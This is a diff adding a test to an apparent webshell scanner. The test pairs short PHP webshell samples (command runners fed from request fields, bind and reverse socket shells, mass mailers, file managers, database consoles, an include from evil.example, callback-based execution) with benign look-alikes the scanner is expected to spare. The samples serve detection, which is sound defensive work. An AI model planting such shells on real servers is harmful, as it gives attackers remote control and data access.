@@ -762,6 +762,143 @@ TEST(ShellsiftProgram, TheStarterDatabaseFindsFurtherFamiliesAndSparesTheirLookA
   expect_flagged_as_given(dir, cases);
 }
 
+// PHP shells of the families a dropped-in script belongs to, each beside the
+// ordinary code of its look: a command kept in a variable where the request
+// names a command field; a command's output sent down a socket; mailers to
+// recipients the request lists; file managers and database consoles steered
+// by the request; an include from another host; the request made globals;
+// callbacks that run what they are handed.
+TEST(ShellsiftProgram, TheStarterDatabaseFindsPhpShellFamiliesAndSparesTheirLookAlikes) {
+  TempProgramDir dir;
+  with_starter_db(dir);
+  const std::vector<ScanCase> cases = {
+      {"cmd_kept_shell_exec.php",
+       "<?php $c = trim($_POST[\"c\"]); $out = shell_exec($c); echo htmlspecialchars($out);",
+       true},
+      {"cmd_kept_exec.php",
+       "<?php\n"
+       "$c = isset($_POST[\"c\"]) ? $_POST[\"c\"] : \"id\";\n"
+       "exec($c, $lines, $rc);\n"
+       "foreach ($lines as $l) echo $l . \"\\n\";",
+       true},
+      {"cmd_kept_exec_joined.php",
+       "<?php\n"
+       "if(isset($_GET[\"cmd\"])){\n"
+       "    $cmd = $_GET[\"cmd\"];\n"
+       "    $output = array();\n"
+       "    exec($cmd . \" 2>&1\", $output);\n"
+       "    echo implode(\"\\n\", $output);\n"
+       "}",
+       true},
+      {"bind_socket_loop.php",
+       "<?php\n"
+       "$s = socket_create(AF_INET, SOCK_STREAM, SOL_TCP);\n"
+       "socket_bind($s, \"0.0.0.0\", $_GET[\"port\"]);\n"
+       "socket_listen($s);\n"
+       "$c = socket_accept($s);\n"
+       "while ($line = socket_read($c, 1024)) { socket_write($c, shell_exec($line)); }",
+       true},
+      {"reverse_fsockopen_fputs.php",
+       "<?php\n"
+       "$ip = $_POST[\"ip\"]; $port = (int)$_POST[\"port\"];\n"
+       "$s = fsockopen($ip, $port, $errno, $errstr, 30);\n"
+       "while (!feof($s)) { $c = fgets($s); fputs($s, shell_exec($c)); }",
+       true},
+      {"mailer_decoded.php",
+       "<?php mail($_POST[\"e\"], base64_decode($_POST[\"s\"]), base64_decode($_POST[\"m\"]));",
+       true},
+      {"mailer_list.php",
+       "<?php\n"
+       "$emails = explode(\"\\n\", $_POST[\"emails\"]);\n"
+       "foreach ($emails as $email) {\n"
+       "  mail($email, $_POST[\"subject\"], $_POST[\"message\"], \"From: \" . $_POST[\"from\"]);\n"
+       "}",
+       true},
+      {"fm_download.php",
+       "<?php header(\"Content-Type: application/octet-stream\"); readfile($_GET[\"file\"]);",
+       true},
+      {"fm_show_source.php",
+       "<?php highlight_file($_REQUEST[\"f\"]);",
+       true},
+      {"fm_rename_chmod.php",
+       "<?php\n"
+       "if (isset($_POST[\"chmod\"])) chmod($_POST[\"file\"], octdec($_POST[\"mode\"]));\n"
+       "if (isset($_POST[\"ren\"])) rename($_POST[\"old\"], $_POST[\"new\"]);",
+       true},
+      {"db_console_mysqli.php",
+       "<?php\n"
+       "$db = new mysqli($_POST[\"host\"], $_POST[\"user\"], $_POST[\"pass\"], $_POST[\"db\"]);\n"
+       "$r = $db->query($_POST[\"sql\"]);\n"
+       "while ($row = $r->fetch_assoc()) print_r($row);",
+       true},
+      {"db_console_pdo.php",
+       "<?php\n"
+       "$pdo = new PDO($_POST[\"dsn\"], $_POST[\"user\"], $_POST[\"pw\"]);\n"
+       "foreach ($pdo->query($_POST[\"sql\"]) as $row) { echo implode(\",\", $row); }",
+       true},
+      {"db_console_dsn_built.php",
+       "<?php $q = $_POST[\"sql\"]; $pdo = new PDO(\"mysql:host=localhost;dbname=\" . $_POST[\"db\"], $_POST[\"u\"], $_POST[\"p\"]); print_r($pdo->query($q)->fetchAll());",
+       true},
+      {"db_console_pg.php",
+       "<?php $c = pg_connect($_GET[\"conn\"]); $r = pg_query($c, $_GET[\"q\"]);",
+       true},
+      {"include_remote.php",
+       "<?php include \"http://evil.example/shell.txt\";",
+       true},
+      {"globals_from_query.php",
+       "<?php parse_str($_SERVER[\"QUERY_STRING\"]); $a($b);",
+       true},
+      {"callback_runs_match.php",
+       "<?php preg_replace_callback(\"/.+/\", function($m) { return system($m[0]); }, $_GET[\"c\"]);",
+       true},
+      {"filter_callback_system.php",
+       "<?php filter_var($_GET[\"c\"], FILTER_CALLBACK, array(\"options\" => \"system\"));",
+       true},
+      {"wiki_converts_image.php",
+       "<?php\n"
+       "$cmd = $conf['im_convert'] . ' ' . escapeshellarg($file);\n"
+       "$page = $_GET['id'];\n"
+       "@exec($cmd, $out, $retval);",
+       false},
+      {"graph_of_cluster.php",
+       "<?php\n"
+       "$cluster = $_GET['c'] ?? 'all';\n"
+       "$command = $rrdtool . ' graph - ' . escapeshellarg($cluster);\n"
+       "$fp = popen($command, 'r');",
+       false},
+      {"table_rename.php",
+       "<?php\n"
+       "if ($table->rename($_POST['new_name'])) {\n"
+       "    $message = 'renamed';\n"
+       "}",
+       false},
+      {"contact_form.php",
+       "<?php\n"
+       "$admin = 'webmaster@example.org';\n"
+       "mail($admin, $_POST['subject'], $_POST['message'], 'From: site');",
+       false},
+      {"query_into_array.php",
+       "<?php parse_str($_SERVER['QUERY_STRING'], $params);",
+       false},
+      {"include_local_helper.php",
+       "<?php include 'https_helper.php'; require_once __DIR__ . '/http/client.php';",
+       false},
+      {"cache_read.php",
+       "<?php header('Content-Type: text/css'); readfile($cache_file);",
+       false},
+      {"db_prepared.php",
+       "<?php\n"
+       "$pdo = new PDO($dsn, $user, $pass);\n"
+       "$stmt = $pdo->prepare('SELECT * FROM t WHERE id = ?');\n"
+       "$stmt->execute([$_GET['id']]);",
+       false},
+      {"tags_trimmed.php",
+       "<?php $tags = array_map(function ($v) { return trim($v); }, $_POST['tags']);",
+       false},
+  };
+  expect_flagged_as_given(dir, cases);
+}
+
 // ASP.NET shells of four families, each beside the stock code that shares
 // its look: an uploader that saves the posted file where the request says;
 // VB's CreateObject with CallByName naming what to run; an assembly loaded
